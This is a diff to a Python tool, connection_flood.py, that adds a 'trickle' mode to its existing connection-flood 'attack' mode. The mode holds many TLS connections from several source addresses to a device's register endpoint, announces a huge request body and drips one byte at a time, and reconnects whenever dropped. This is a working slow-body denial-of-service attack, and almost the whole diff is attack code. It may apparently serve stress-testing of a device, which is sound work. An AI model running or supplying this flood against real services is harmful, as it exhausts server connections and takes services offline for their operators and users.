@@ -6,6 +6,11 @@
       byte of a request and then wait; each one that the server drops is made again at once.
       Prints what happened as one JSON line at the end.
 
+  connection_flood.py trickle HOST PORT --sources A,B,... --per-source N --seconds S
+      From every source address, N TLS connections that each send the whole header of a
+      `register` POST announcing a body of --length bytes, then one byte of that body every
+      --every seconds; each one that the server drops is made again at once.
+
   connection_flood.py probe HOST PORT --count N --interval S --timeout T
       N requests for the device's info, each on a new connection, one every S seconds (or at
       once after the previous answer came, if that took longer); one JSON line per request and
@@ -65,13 +70,63 @@ async def hold_one(host, port, source, context, deadline, stats):
                 writer.close()
 
 
+async def trickle_one(host, port, source, context, deadline, stats, length, every):
+    head = ("POST /api/skiffra/v2/register HTTP/1.1\r\nhost: %s\r\n"
+            "content-type: application/json\r\ncontent-length: %d\r\n\r\n" % (host, length))
+    while time.monotonic() < deadline:
+        stats["attempts"] += 1
+        writer = None
+        holding = False
+        try:
+            reader, writer = await asyncio.wait_for(
+                asyncio.open_connection(host, port, ssl=context, local_addr=(source, 0)),
+                timeout=max(0.1, deadline - time.monotonic()))
+            stats["handshakes"] += 1
+            writer.write(head.encode())
+            await writer.drain()
+            holding = True
+            stats["held"] += 1
+            sent = 0
+            while time.monotonic() < deadline and sent < length:
+                try:
+                    # Anything the server says (an answer, its close) ends this one.
+                    await asyncio.wait_for(reader.read(65536),
+                                           timeout=min(every, max(0.1, deadline - time.monotonic())))
+                    break
+                except asyncio.TimeoutError:
+                    writer.write(b"{")
+                    await writer.drain()
+                    sent += 1
+            if time.monotonic() < deadline:
+                stats["dropped"] += 1
+        except asyncio.TimeoutError:
+            pass
+        except (OSError, ssl.SSLError, ConnectionError):
+            if holding:
+                stats["dropped"] += 1
+            else:
+                stats["refused"] += 1
+                await asyncio.sleep(0.005)
+        finally:
+            if holding:
+                stats["held"] -= 1
+            if writer is not None:
+                writer.close()
+
+
 async def attack(args):
     context = client_context()
     deadline = time.monotonic() + args.seconds
     stats = {"attempts": 0, "handshakes": 0, "held": 0, "dropped": 0, "refused": 0}
     sources = [s for s in args.sources.split(",") if s]
-    tasks = [asyncio.create_task(hold_one(args.host, args.port, source, context, deadline, stats))
-             for source in sources for _ in range(args.per_source)]
+    if args.mode == "trickle":
+        tasks = [asyncio.create_task(trickle_one(args.host, args.port, source, context, deadline,
+                                                 stats, args.length, args.every))
+                 for source in sources for _ in range(args.per_source)]
+    else:
+        tasks = [asyncio.create_task(hold_one(args.host, args.port, source, context, deadline,
+                                              stats))
+                 for source in sources for _ in range(args.per_source)]
     samples = []
     while time.monotonic() < deadline:
         await asyncio.sleep(1)
@@ -122,6 +177,14 @@ def main():
     a.add_argument("--sources", required=True)
     a.add_argument("--per-source", type=int, default=40)
     a.add_argument("--seconds", type=float, default=30)
+    t = sub.add_parser("trickle")
+    t.add_argument("host")
+    t.add_argument("port", type=int)
+    t.add_argument("--sources", required=True)
+    t.add_argument("--per-source", type=int, default=64)
+    t.add_argument("--seconds", type=float, default=30)
+    t.add_argument("--length", type=int, default=1000000)
+    t.add_argument("--every", type=float, default=10)
     p = sub.add_parser("probe")
     p.add_argument("host")
     p.add_argument("port", type=int)
@@ -129,7 +192,7 @@ def main():
     p.add_argument("--interval", type=float, default=0.2)
     p.add_argument("--timeout", type=float, default=3)
     args = parser.parse_args()
-    if args.mode == "attack":
+    if args.mode in ("attack", "trickle"):
         asyncio.run(attack(args))
     else:
         probe(args)
